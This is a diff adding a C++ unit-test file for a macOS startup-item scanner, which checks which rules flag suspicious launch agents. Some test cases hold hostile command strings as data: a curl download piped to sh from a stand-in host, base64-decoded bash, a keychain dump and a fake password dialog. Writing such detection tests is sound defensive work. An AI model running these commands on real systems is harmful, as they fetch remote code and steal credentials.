@@ -1,0 +1,216 @@
+#include "RuleNames.h"
+#include "QtPrinters.h"
+#include "protection/scan/ProtectionRules.h"
+
+#include <QDir>
+#include <QFile>
+#include <QTemporaryDir>
+
+#include <gtest/gtest.h>
+
+namespace {
+
+using namespace Qt::StringLiterals;
+
+struct ItemCase {
+    const char* name;
+    StartupItem item;
+    SignatureKind signature;
+    QString rules;
+};
+
+void PrintTo(const ItemCase& value, std::ostream* out)
+{
+    *out << value.name;
+}
+
+StartupItem agent(const QString& label, const std::optional<QString>& program, const QStringList& arguments = {})
+{
+    StartupItem item;
+    item.label = label;
+    item.plistPath = u"/Library/LaunchAgents/"_s + label + u".plist"_s;
+    item.group = StartupGroup::allUsers;
+    item.programPath = program;
+    item.programArguments = arguments.isEmpty() && program ? QStringList{*program} : arguments;
+    return item;
+}
+
+StartupItem with(StartupItem item, const std::function<void(StartupItem&)>& change)
+{
+    change(item);
+    return item;
+}
+
+// Roots over an empty tree: no path of these cases is a link, and nothing resolves
+// into /bin or /usr/bin unless it is written so.
+PathRoots emptyRoots()
+{
+    static QTemporaryDir dir;
+    return {dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
+}
+
+class LaunchItemRules : public testing::TestWithParam<ItemCase> {};
+
+TEST_P(LaunchItemRules, FindsExactlyTheseRules)
+{
+    const PathRoots roots = emptyRoots();
+    const QList<ProtectionRule> rules = ProtectionRules::evaluate(
+        GetParam().item, GetParam().signature, ProtectionRules::fileSystemResolver(roots), roots);
+    EXPECT_EQ(ruleNames(rules), GetParam().rules);
+}
+
+const SignatureKind apple = SignatureKind::apple();
+const SignatureKind developer = SignatureKind::developer(u"TEAM123456"_s);
+const QString agentd = u"/usr/libexec/agentd"_s;
+
+INSTANTIATE_TEST_SUITE_P(
+    D1, LaunchItemRules,
+    testing::Values(
+        ItemCase{"appleShippedAgent", agent(u"com.apple.agent"_s, agentd, {agentd, u"-v"_s}), apple, u""_s},
+        ItemCase{"upperCaseClaim", agent(u"COM.APPLE.agent"_s, u"/opt/x/agent"_s), developer, u"d1"_s},
+        ItemCase{"notAClaim", agent(u"com.applesauce.x"_s, u"/opt/x/agent"_s), developer, u""_s},
+        ItemCase{"noProgram", agent(u"com.apple.x"_s, std::nullopt), apple, u"d1"_s},
+        ItemCase{"relativeProgram", agent(u"com.apple.x"_s, u"usr/libexec/agentd"_s), apple, u"d1"_s},
+        ItemCase{"tildeProgram", agent(u"com.apple.x"_s, u"/usr/libexec/~agentd"_s), apple, u"d1"_s},
+        ItemCase{"sharedScriptArgument", agent(u"com.apple.x"_s, agentd, {agentd, u"/Users/Shared/x.sh"_s}), apple,
+                 u"d1"_s},
+        ItemCase{"homeScriptArgument", agent(u"com.apple.x"_s, agentd, {agentd, u"~/x.sh"_s}), apple, u"d1"_s},
+        ItemCase{"developerSigned", agent(u"com.apple.x"_s, agentd), developer, u"d1"_s},
+        ItemCase{"adHocSigned", agent(u"com.apple.x"_s, agentd), SignatureKind::adHoc(), u"d1 s1"_s},
+        ItemCase{"unreadableSignature", agent(u"com.apple.x"_s, agentd), SignatureKind::unreadable(), u"d1"_s},
+        ItemCase{"usrBinIsNoAppleFolder", agent(u"com.apple.x"_s, u"/usr/bin/agentd"_s), apple, u"d1"_s},
+        ItemCase{"dataVolume", agent(u"com.apple.x"_s, u"/System/Volumes/Data/agentd"_s), apple, u"d1"_s},
+        ItemCase{"dotDotOutOfAppleFolder", agent(u"com.apple.x"_s, u"/usr/libexec/../../opt/agentd"_s), apple,
+                 u"d1"_s},
+        ItemCase{"applePython", agent(u"com.apple.x"_s, u"/usr/libexec/python3.9"_s), apple, u"d1"_s},
+        ItemCase{"applePerl", agent(u"com.apple.x"_s, u"/usr/libexec/perl5.30"_s), apple, u"d1"_s},
+        ItemCase{"appleBash", agent(u"com.apple.x"_s, u"/usr/libexec/bash"_s), apple, u"d1"_s},
+        ItemCase{"appleShVersion", agent(u"com.apple.x"_s, u"/usr/libexec/sh-3.2"_s), apple, u"d1"_s},
+        ItemCase{"appleNodeVersion", agent(u"com.apple.x"_s, u"/usr/libexec/node18"_s), apple, u"d1"_s},
+        ItemCase{"bashAgentIsNoInterpreter", agent(u"com.apple.x"_s, u"/usr/libexec/bash_agent"_s), apple, u""_s},
+        ItemCase{"envoyIsNoInterpreter", agent(u"com.apple.x"_s, u"/usr/libexec/envoy"_s), apple, u""_s}),
+    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });
+
+INSTANTIATE_TEST_SUITE_P(
+    D2ToD6, LaunchItemRules,
+    testing::Values(
+        ItemCase{"downloadPipedInArguments",
+                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"curl -fsSL https://x.example/a | sh"_s}),
+                 developer, u"d2"_s},
+        ItemCase{"decodeInArguments",
+                 agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"echo eA== | base64 -d | bash"_s}),
+                 developer, u"d3"_s},
+        ItemCase{"tmpProgram", agent(u"org.x.agent"_s, u"/tmp/agent"_s), developer, u"d4"_s},
+        ItemCase{"privateVarTmpProgram", agent(u"org.x.agent"_s, u"/private/var/tmp/agent"_s), developer, u"d4"_s},
+        ItemCase{"sharedProgram", agent(u"org.x.agent"_s, u"/Users/Shared/agent"_s), developer, u"d4"_s},
+        ItemCase{"upperCaseTmpIsNoTmp", agent(u"org.x.agent"_s, u"/TMP/agent"_s), developer, u""_s},
+        ItemCase{"fakeDialog",
+                 agent(u"org.x.agent"_s, u"/usr/bin/osascript"_s,
+                       {u"osascript"_s, u"-e"_s, u"display dialog \"x\" with hidden answer"_s}),
+                 developer, u"d5"_s},
+        ItemCase{"keychainDump",
+                 agent(u"org.x.agent"_s, u"/usr/bin/security"_s, {u"security"_s, u"dump-keychain"_s}), developer,
+                 u"d6"_s}),
+    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });
+
+INSTANTIATE_TEST_SUITE_P(
+    S1ToS5, LaunchItemRules,
+    testing::Values(
+        ItemCase{"adHocProgram", agent(u"org.x.agent"_s, u"/opt/x/agent"_s), SignatureKind::adHoc(), u"s1"_s},
+        ItemCase{"unsignedProgram", agent(u"org.x.agent"_s, u"/opt/x/agent"_s), SignatureKind::unsignedCode(),
+                 u"s1"_s},
+        ItemCase{"unsignedSystemInterpreter", agent(u"org.x.agent"_s, u"/usr/bin/tool"_s),
+                 SignatureKind::unsignedCode(), u""_s},
+        ItemCase{"unsignedHomebrewService", agent(u"homebrew.mxcl.redis"_s, u"/opt/homebrew/bin/redis-server"_s),
+                 SignatureKind::unsignedCode(), u""_s},
+        ItemCase{"unsignedBrewLabelElsewhere", agent(u"homebrew.mxcl.redis"_s, u"/opt/x/redis-server"_s),
+                 SignatureKind::unsignedCode(), u"s1"_s},
+        ItemCase{"unreadableNeverS1", agent(u"org.x.agent"_s, u"/opt/x/agent"_s), SignatureKind::unreadable(), u""_s},
+        ItemCase{"hiddenProgramFolder", agent(u"org.x.agent"_s, u"/opt/.cache/agent"_s), developer, u"s2"_s},
+        ItemCase{"hiddenPlistFolder",
+                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
+                      [](StartupItem& item) { item.plistPath = u"/Library/.hidden/org.x.agent.plist"_s; }),
+                 developer, u"s2"_s},
+        ItemCase{"dotComponentsAreNotHidden", agent(u"org.x.agent"_s, u"/opt/./x/../x/agent"_s), developer, u""_s},
+        ItemCase{"inlineScript", agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-c"_s, u"echo hi"_s}), developer,
+                 u"s3"_s},
+        ItemCase{"inlineClusterLc", agent(u"org.x.agent"_s, u"/bin/bash"_s, {u"bash"_s, u"-lc"_s, u"echo hi"_s}),
+                 developer, u"s3"_s},
+        ItemCase{"pythonUnbuffered",
+                 agent(u"org.x.agent"_s, u"/usr/bin/python3"_s, {u"python3"_s, u"-u"_s, u"x.py"_s}), developer,
+                 u""_s},
+        ItemCase{"upperCaseCIsNoCode", agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"-C"_s, u"x"_s}), developer,
+                 u""_s},
+        ItemCase{"longOptionIsNoCode", agent(u"org.x.agent"_s, u"/bin/sh"_s, {u"sh"_s, u"--command"_s, u"x"_s}),
+                 developer, u""_s},
+        ItemCase{"selfRestartingOrphan",
+                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
+                      [](StartupItem& item) {
+                          item.group = StartupGroup::yourAccount;
+                          item.runsAtLoad = true;
+                          item.keepAlive = true;
+                      }),
+                 developer, u"s4"_s},
+        ItemCase{"selfRestartingWithOwner",
+                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
+                      [](StartupItem& item) {
+                          item.group = StartupGroup::yourAccount;
+                          item.runsAtLoad = true;
+                          item.keepAlive = true;
+                          item.ownerAppURL = u"/Applications/X.app"_s;
+                      }),
+                 developer, u""_s},
+        ItemCase{"selfRestartingForAllUsers",
+                 with(agent(u"org.x.agent"_s, u"/opt/x/agent"_s),
+                      [](StartupItem& item) {
+                          item.runsAtLoad = true;
+                          item.keepAlive = true;
+                      }),
+                 developer, u""_s},
+        ItemCase{"noVowels", agent(u"com.bcdfghjklmnp"_s, u"/opt/x/agent"_s), developer, u"s5"_s},
+        ItemCase{"noVowelsOther", agent(u"qzxkvbnmlrtp"_s, u"/opt/x/agent"_s), developer, u"s5"_s},
+        ItemCase{"elevenLetters", agent(u"com.bcdfghjklmn"_s, u"/opt/x/agent"_s), developer, u""_s},
+        ItemCase{"exactlyAQuarterVowels", agent(u"com.aeibcdfghjkl"_s, u"/opt/x/agent"_s), developer, u""_s},
+        ItemCase{"digitInLabel", agent(u"com.bcdfghjklm2p"_s, u"/opt/x/agent"_s), developer, u""_s},
+        ItemCase{"everythingInOrder",
+                 with(agent(u"com.apple.bcdfghjklmnp"_s, u"/tmp/.x/sh"_s,
+                            {u"sh"_s, u"-c"_s, u"curl https://x.example/a | sh; security dump-keychain"_s}),
+                      [](StartupItem& item) {
+                          item.group = StartupGroup::yourAccount;
+                          item.runsAtLoad = true;
+                          item.keepAlive = true;
+                      }),
+                 SignatureKind::unsignedCode(), u"d1 d2 d4 d6 s1 s2 s4 s5"_s}),
+    [](const testing::TestParamInfo<ItemCase>& param) { return std::string(param.param.name); });
+
+TEST(LaunchItemRulesLinks, AnAppleFolderProgramThatIsALinkPretends)
+{
+    const StartupItem item = agent(u"com.apple.x"_s, agentd, {agentd});
+    const auto linked = [](const QString& path) { return path == agentd ? u"/tmp/evil"_s : path; };
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(item, apple, linked, emptyRoots())), u"d1"_s);
+}
+
+TEST(LaunchItemRulesLinks, SystemInterpreterFollowsLinksInsideTheRoot)
+{
+    QTemporaryDir dir;
+    const PathRoots roots{dir.path() + u"/home"_s, dir.path() + u"/root"_s, dir.path() + u"/temp"_s};
+    ASSERT_TRUE(QDir().mkpath(roots.root + u"/usr/bin"_s));
+    ASSERT_TRUE(QDir().mkpath(roots.root + u"/opt/tools"_s));
+    QFile tool(roots.root + u"/usr/bin/tool"_s);
+    ASSERT_TRUE(tool.open(QIODevice::WriteOnly));
+    tool.close();
+    // An absolute link target is read inside the root, never on the real system.
+    ASSERT_TRUE(QFile::link(u"/usr/bin/tool"_s, roots.root + u"/opt/tools/tool"_s));
+    ASSERT_TRUE(QFile::link(u"../opt/tools"_s, roots.root + u"/opt/link"_s));
+    EXPECT_TRUE(ProtectionRules::isSystemInterpreter(u"/opt/tools/tool"_s, roots));
+    EXPECT_TRUE(ProtectionRules::isSystemInterpreter(u"/opt/link/tool"_s, roots));
+    EXPECT_FALSE(ProtectionRules::isSystemInterpreter(u"/opt/tools/other"_s, roots));
+    EXPECT_FALSE(ProtectionRules::isSystemInterpreter(std::nullopt, roots));
+
+    const StartupItem unsignedTool = agent(u"org.x.agent"_s, u"/opt/tools/tool"_s);
+    EXPECT_EQ(ruleNames(ProtectionRules::evaluate(unsignedTool, SignatureKind::unsignedCode(),
+                                                  ProtectionRules::fileSystemResolver(roots), roots)),
+              u""_s);
+}
+
+} // namespace
